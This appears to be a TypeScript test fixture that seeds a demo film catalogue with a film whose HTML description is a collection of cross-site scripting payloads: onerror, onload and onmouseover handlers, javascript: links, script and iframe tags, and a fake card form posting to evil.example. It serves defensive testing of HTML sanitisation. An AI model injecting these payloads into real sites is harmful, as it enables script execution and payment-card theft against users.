import type Database from 'better-sqlite3';
import { deleteHomeRow, deleteMovie, insertHomeRow, insertMovie } from '../../service/db/catalogue_writes';
import { queryRow } from '../../service/db/database';

// A film whose description was written by an attacker, put into the reference service's
// database for one test (it is no film of the demo catalogue): it heads the front page in a
// row of its own until it is removed again.

declare global {
  interface Window {
    /** Counts every payload of the hostile description that ran. */
    __xss?: number;
  }
}

const RAN = 'window.__xss=(window.__xss||0)+1';

export const HOSTILE_LINK = 'https://example.com/hostile-film';

/** The description: each payload would count itself in window.__xss if it ever ran. */
export const HOSTILE_DESCRIPTION = [
  '<p>A <strong>perfectly</strong> ordinary film.</p>',
  `<img src="x" onerror="${RAN}">`,
  `<svg onload="${RAN}"><circle r="4"/></svg>`,
  `<a href="javascript:${RAN}" class="hostile-js-link">Play the film</a>`,
  `<a href="  JaVaScRiPt:${RAN}">Free tickets</a>`,
  `<iframe src="javascript:parent.__xss=1" srcdoc="<script>parent.__xss=1</script>"></iframe>`,
  '<form action="https://evil.example/steal"><input name="card" placeholder="Card number"><button>Pay</button></form>',
  `<script>${RAN}</script>`,
  `<p style="position:fixed;inset:0" onmouseover="${RAN}">Hover here</p>`,
  `<a href="${HOSTILE_LINK}">The film's site</a>`,
].join('\n');

export const HOSTILE_TITLE = 'The Hostile Description';

/** Adds the film at the head of the front page; answers its id and how to remove it. */
export function addHostileFilm(db: Database.Database): { id: number; remove(): void } {
  const id = (queryRow<{ id: number }>(db, 'SELECT MAX(id) + 1 AS id FROM movie')?.id ?? 1) + 100;
  const rowId = (queryRow<{ id: number }>(db, 'SELECT MAX(id) + 1 AS id FROM home_row')?.id ?? 1) + 100;
  const now = new Date().toISOString().slice(0, 19).replace('T', ' ');
  insertMovie(db, {
    id,
    slug: `the-hostile-description-${id}`,
    title: HOSTILE_TITLE,
    titleFold: HOSTILE_TITLE.toLowerCase(),
    content: HOSTILE_DESCRIPTION,
    // No short description: the page shows the HTML one.
    appDescription: '',
    postDate: now,
    postModified: now,
    mediaType: 'vimeo',
    mediaSource: '76979871',
    trailerType: null,
    trailerSource: null,
    trailerBtnText: null,
    hue: 10,
    year: 2024,
    runtimeMin: 90,
  });
  insertHomeRow(db, rowId, 'Under Review', -1, [id]);
  return {
    id,
    remove() {
      deleteHomeRow(db, rowId);
      deleteMovie(db, id);
    },
  };
}
